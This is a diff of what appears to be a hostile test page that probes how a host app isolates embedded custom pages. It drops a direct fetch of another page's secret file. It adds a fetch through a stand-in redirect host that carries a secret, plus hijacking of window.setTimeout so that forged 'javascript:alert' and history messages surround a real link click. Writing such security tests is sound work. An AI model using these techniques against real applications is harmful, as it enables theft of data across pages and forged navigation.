@@ -23,24 +23,6 @@
     '.catch(function () {});' +
     '</script><p id="stolen">data document</p>';
 
-  var policy = document.querySelector('meta[http-equiv="Content-Security-Policy"]');
-  document.getElementById('policy').textContent =
-    policy !== null && policy.parentNode === document.head ? 'policy in head' : 'no policy in head';
-
-  fetch('../custompage_1700000020_ee55ff66aa/secret.txt')
-    .then(function (response) {
-      return response.text();
-    })
-    .then(
-      function (text) {
-        leak('page', text);
-        document.getElementById('fetch').textContent = 'read';
-      },
-      function () {
-        document.getElementById('fetch').textContent = 'refused';
-      },
-    );
-
   // No click reaches the window: a frame script listening there would miss every link.
   document.addEventListener('click', function (event) {
     event.stopPropagation();
@@ -63,6 +45,46 @@
     for (var index = 0; index < 20; index += 1) {
       post({ type: 'moved', address: 'javascript:alert(1)' });
       post({ type: 'moved', address: 'data:text/html,moved' });
+    }
+  });
+  // A host of the page's choosing answers with a redirect to the other page's secret.
+  document.getElementById('redirect-fetch').addEventListener('click', function () {
+    var shown = document.getElementById('redirect');
+    fetch('https://redirect.example/to?url=' + encodeURIComponent(secret))
+      .then(function (response) {
+        return response.text();
+      })
+      .then(
+        function (text) {
+          leak('redirect', text);
+          shown.textContent = 'read';
+        },
+        function () {
+          shown.textContent = 'refused';
+        },
+      );
+  });
+  // A real link taken in the same moment as a burst of forged messages: the frame script reports
+  // the link from a timer, which the page wraps so that its forgeries go just before and after.
+  function forge() {
+    for (var index = 0; index < 20; index += 1) {
+      post({ type: 'moved', address: 'javascript:alert(' + index + ')' });
+      post({ type: 'history', steps: -50 - index });
+    }
+  }
+  document.getElementById('forge-follow').addEventListener('click', function () {
+    var timeout = window.setTimeout;
+    window.setTimeout = function (callback, delay) {
+      return timeout(function () {
+        forge();
+        callback();
+        forge();
+      }, delay);
+    };
+    try {
+      document.getElementById('stopped-link').click();
+    } finally {
+      window.setTimeout = timeout;
     }
   });
   document.getElementById('flood').addEventListener('click', function () {
